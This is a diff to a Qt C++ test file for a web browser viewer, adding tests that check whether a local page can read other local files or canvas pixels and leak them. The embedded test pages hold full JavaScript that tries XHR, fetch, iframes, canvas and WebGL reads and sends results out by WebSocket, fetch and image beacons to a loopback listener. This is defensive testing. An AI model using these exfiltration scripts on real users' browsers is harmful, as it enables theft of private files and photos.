@@ -1,11 +1,13 @@
 #include "lib/viewers/QVWebBrowser.h"
 
 #include "support/DragEvents.h"
+#include "support/LoopbackListener.h"
 #include "support/TestEnv.h"
 
 #include "ThumbFixture.h"
 
 #include <QClipboard>
+#include <QDir>
 #include <QFile>
 #include <QGuiApplication>
 #include <QImage>
@@ -23,6 +25,13 @@ using thumbtest::ProcessUntil;
 namespace {
 
 using O = TDownloadControlOption;
+
+// The engine denies WebGL on software GL, the only GL of a virtual X server;
+// allowed, it lets a test page show whether the browser itself stops WebGL.
+// Set before the first browser starts the engine.
+const bool kWebGlAllowed =
+    qputenv("QTWEBENGINE_CHROMIUM_FLAGS",
+            qgetenv("QTWEBENGINE_CHROMIUM_FLAGS") + " --ignore-gpu-blocklist");
 
 // Lets the page run for ms.
 void LetRun(int ms) {
@@ -152,6 +161,178 @@ TEST_F(QVWebBrowserGuiTest, OptionsReachTheEngine) {
   m_browser.SetDownloadOptions({});
   ASSERT_TRUE(Load("frames.html"));
   EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "inner"; }));
+}
+
+// A received page whose script tries every way to read other files of the
+// user and to send them out. It reads none, sends nothing, and still shows
+// its own picture and style sheet; a web page still reaches the network.
+TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoOtherFileAndSendsNothingOut) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("private") && QDir(m_dir).mkpath("scrap"));
+  Write("private/secret.txt", "SECRET-key");
+  Write("private/notes.html", "<html><body>SECRET-notes</body></html>");
+  Write("scrap/notes.txt", "SECRET-beside");
+  ASSERT_TRUE(QFile::copy(m_dir + "/pic.png", m_dir + "/scrap/pic.png"));
+  Write("scrap/style.css", "body { background: rgb(0, 255, 0); }");
+  const QString secret = QUrl::fromLocalFile(m_dir + "/private/secret.txt").toString();
+  Write("scrap/thief.html",
+        QStringLiteral(
+            "<html><head><title>start</title><link rel='stylesheet' href='style.css'>"
+            "<link rel='preload' as='fetch' href='../private/secret.txt'></head>"
+            "<body><img id='pic' src='pic.png'>"
+            "<iframe id='text' src='../private/secret.txt'></iframe>"
+            "<iframe id='page' src='../private/notes.html'></iframe>"
+            "<iframe id='beside' src='notes.txt'></iframe><script>"
+            "var leaks = [], pending = 4;"
+            "function send(text) {"
+            "  var q = encodeURIComponent(text);"
+            "  try { new WebSocket('WS/leak?' + q); } catch (e) {}"
+            "  fetch('HTTP/leak?' + q, {mode: 'no-cors'}).catch(function() {});"
+            "  new Image().src = 'HTTP/img?' + q; }"
+            "function check(how, text) {"
+            "  if (text && text.indexOf('SECRET') >= 0) { leaks.push(how); send(text); } }"
+            "function settled() { if (--pending == 0) document.title = 'ran:' + leaks.join(); }"
+            "var xhr = new XMLHttpRequest(); xhr.open('GET', 'SECRETURL');"
+            "xhr.onload = function() { check('xhr', xhr.responseText); settled(); };"
+            "xhr.onerror = settled; xhr.send();"
+            "fetch('SECRETURL').then(function(r) { return r.text(); })"
+            "  .then(function(t) { check('fetch', t); settled(); }, settled);"
+            "fetch('../private/secret.txt').then(function(r) { return r.text(); })"
+            "  .then(function(t) { check('preload', t); settled(); }, settled);"
+            "try { new WebSocket('WS/plain'); } catch (e) {}"
+            "onload = function() { ['text', 'page', 'beside'].forEach(function(id) {"
+            "  try { check(id, document.getElementById(id).contentDocument.body.textContent); }"
+            "  catch (e) {} }); settled(); };"
+            "</script></body></html>")
+            .replace("SECRETURL", secret)
+            .replace("WS", listener.Address("ws"))
+            .replace("HTTP", listener.Address())
+            .toUtf8());
+
+  ASSERT_TRUE(Load("scrap/thief.html"));
+  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title().startsWith("ran:"); }));
+  EXPECT_EQ(m_browser.title().toStdString(), "ran:");
+  EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 20);
+  EXPECT_EQ(Js("getComputedStyle(document.body).backgroundColor").toString(), "rgb(0, 255, 0)");
+  LetRun(500);
+  EXPECT_FALSE(listener.Received().contains("SECRET")) << listener.Received().toStdString();
+  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
+
+  listener.SetPage(QStringLiteral("<html><body><script>new WebSocket('%1/from-web');</script>"
+                                  "</body></html>")
+                       .arg(listener.Address("ws"))
+                       .toUtf8());
+  m_browser.Navigate(listener.Address() + "/web.html");
+  EXPECT_TRUE(ProcessUntil([&] { return listener.Received().contains("GET /from-web"); }));
+}
+
+// A received page draws one of the user's photos, from another folder, into
+// canvases and tries every way to read the pixels back and send them out.
+// Each attempt fails and nothing is sent, and the photo still shows.
+TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoPixelsOfAnotherFileItDraws) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("photos") && QDir(m_dir).mkpath("scrap"));
+  QImage photo(20, 10, QImage::Format_RGB32);
+  photo.fill(QColor(10, 200, 30));
+  ASSERT_TRUE(photo.save(m_dir + "/photos/photo.png"));
+  // Each attempt adds "<how>:<error>" or "<how>:none" (no such interface) to
+  // the title, or sends what it read and adds "<how>=<length>"; "w<width>"
+  // tells that the photo shows.
+  const QString attempts = QStringLiteral(
+      "var out = [], pending = 0;"
+      "function send(how, data) { out.push(how + '=' + String(data).length);"
+      "  fetch('HTTP/leak?' + how + '=' + encodeURIComponent(data), {mode: 'no-cors'})"
+      "    .catch(function() {}); }"
+      "function attempt(how, read) {"
+      "  try { var d = read(); if (d === null) out.push(how + ':none');"
+      "    else if (d !== undefined) send(how, d); }"
+      "  catch (e) { out.push(how + ':' + e.name); } }"
+      "function later(how, promise) { ++pending; promise.then(function(d) { send(how, d); },"
+      "  function(e) { out.push(how + ':' + e.name); }).then(function() { --pending; }); }"
+      "function texture(gl, img) { var t = gl.createTexture();"
+      "  gl.bindTexture(gl.TEXTURE_2D, t);"
+      "  gl.texImage2D(gl.TEXTURE_2D, 0, gl.RGBA, gl.RGBA, gl.UNSIGNED_BYTE, img);"
+      "  gl.bindFramebuffer(gl.FRAMEBUFFER, gl.createFramebuffer());"
+      "  gl.framebufferTexture2D(gl.FRAMEBUFFER, gl.COLOR_ATTACHMENT0, gl.TEXTURE_2D, t, 0); }"
+      "function pixel(gl, img) { if (!gl) return null; texture(gl, img); var p = new Uint8Array(4);"
+      "  gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, p); return p.join('.'); }"
+      "function drawn(c, img) { var x = c.getContext('2d'); x.drawImage(img, 0, 0); return x; }");
+  Write(
+      "scrap/canvas.html",
+      QStringLiteral(
+          "<html><head><title>start</title></head><body>"
+          "<img id='pic' src='PHOTO'><canvas id='c2d'></canvas><canvas id='cgl'></canvas>"
+          "<script>ATTEMPTS"
+          "onload = function() {"
+          "  var img = document.getElementById('pic');"
+          "  out.push('w' + img.naturalWidth);"
+          "  var c = document.getElementById('c2d'), x = drawn(c, img);"
+          "  attempt('get', function() { return x.getImageData(0, 0, 1, 1).data.join('.'); });"
+          "  attempt('url', function() { return c.toDataURL(); });"
+          "  attempt('blob', function() { c.toBlob(function(b) { send('blob', b.size); }); });"
+          "  attempt('stream', function() { return c.captureStream().id; });"
+          "  var o = new OffscreenCanvas(20, 10);"
+          "  attempt('off', function() { later('off', drawn(o, img) && o.convertToBlob()"
+          "    .then(function(b) { return b.size; })); });"
+          "  attempt('gl', function() {"
+          "    return pixel(document.getElementById('cgl').getContext('webgl'), img); });"
+          "  attempt('offgl', function() {"
+          "    return pixel(new OffscreenCanvas(20, 10).getContext('webgl'), img); });"
+          "  attempt('ctlgl', function() { return pixel(document.createElement('canvas')"
+          "    .transferControlToOffscreen().getContext('webgl'), img); });"
+          "  attempt('gl2', function() { var gl = document.createElement('canvas')"
+          "      .getContext('webgl2'); if (!gl) return null; texture(gl, img);"
+          "    var b = gl.createBuffer(); gl.bindBuffer(gl.PIXEL_PACK_BUFFER, b);"
+          "    gl.bufferData(gl.PIXEL_PACK_BUFFER, 4, gl.STREAM_READ);"
+          "    gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, 0);"
+          "    var p = new Uint8Array(4); gl.getBufferSubData(gl.PIXEL_PACK_BUFFER, 0, p);"
+          "    return p.join('.'); });"
+          "  attempt('frame', function() { if (!window.VideoFrame) return null;"
+          "    var f = new VideoFrame(img, {timestamp: 0});"
+          "    var p = new Uint8Array(f.allocationSize());"
+          "    later('frame', f.copyTo(p).then(function() { return p.join('.'); })); });"
+          // A worker gets the picture as a bitmap and tries the same there.
+          "  ++pending; createImageBitmap(img).then(function(bitmap) {"
+          "    var w = new Worker(URL.createObjectURL(new Blob(["
+          "      'onmessage = function(e) { var img = e.data, r = [];' +"
+          "      'try { var o = new OffscreenCanvas(20, 10), x = o.getContext(\"2d\");' +"
+          "      '  x.drawImage(img, 0, 0); r.push(x.getImageData(0, 0, 1, 1).data.join(\".\"));' +"
+          "      '} catch (e) { r.push(e.name); }' +"
+          "      'try { var gl = new OffscreenCanvas(20, 10).getContext(\"webgl\");' +"
+          "      '  if (!gl) r.push(\"none\"); else { var p = new Uint8Array(4);' +"
+          "      '  var t = gl.createTexture(); gl.bindTexture(gl.TEXTURE_2D, t);' +"
+          "      '  gl.texImage2D(gl.TEXTURE_2D, 0, gl.RGBA, gl.RGBA, gl.UNSIGNED_BYTE, img);' +"
+          "      '  gl.bindFramebuffer(gl.FRAMEBUFFER, gl.createFramebuffer());' +"
+          "      '  gl.framebufferTexture2D(gl.FRAMEBUFFER, gl.COLOR_ATTACHMENT0,' +"
+          "      '    gl.TEXTURE_2D, t, 0);' +"
+          "      '  gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, p);' +"
+          "      '  r.push(p.join(\".\")); } } catch (e) { r.push(e.name); }' +"
+          "      'postMessage(r); };'])));"
+          "    w.onmessage = function(e) { ['worker', 'workergl'].forEach(function(how, i) {"
+          "      if (/^[0-9.]+$/.test(e.data[i])) send(how, e.data[i]);"
+          "      else out.push(how + ':' + e.data[i]); }); --pending; };"
+          "    w.postMessage(bitmap, [bitmap]); });"
+          "  (function wait() { if (pending) setTimeout(wait, 50);"
+          "    else document.title = 'ran:' + out.sort().join(' '); })();"
+          "};"
+          "</script></body></html>")
+          .replace("ATTEMPTS", attempts)
+          .replace("PHOTO", QUrl::fromLocalFile(m_dir + "/photos/photo.png").toString())
+          .replace("HTTP", listener.Address())
+          .toUtf8());
+
+  ASSERT_TRUE(kWebGlAllowed);
+  ASSERT_TRUE(Load("scrap/canvas.html"));
+  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title().startsWith("ran:"); }));
+  // In the order of their names, as some answer later than others.
+  EXPECT_EQ(m_browser.title().toStdString(),
+            "ran:blob:SecurityError ctlgl:none frame:none get:SecurityError gl2:none gl:none "
+            "off:SecurityError offgl:none stream:SecurityError url:SecurityError w20 "
+            "worker:SecurityError workergl:none");
+  LetRun(500);
+  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
 }
 
 TEST_F(QVWebBrowserGuiTest, ScriptErrorsGoToTheOwner) {
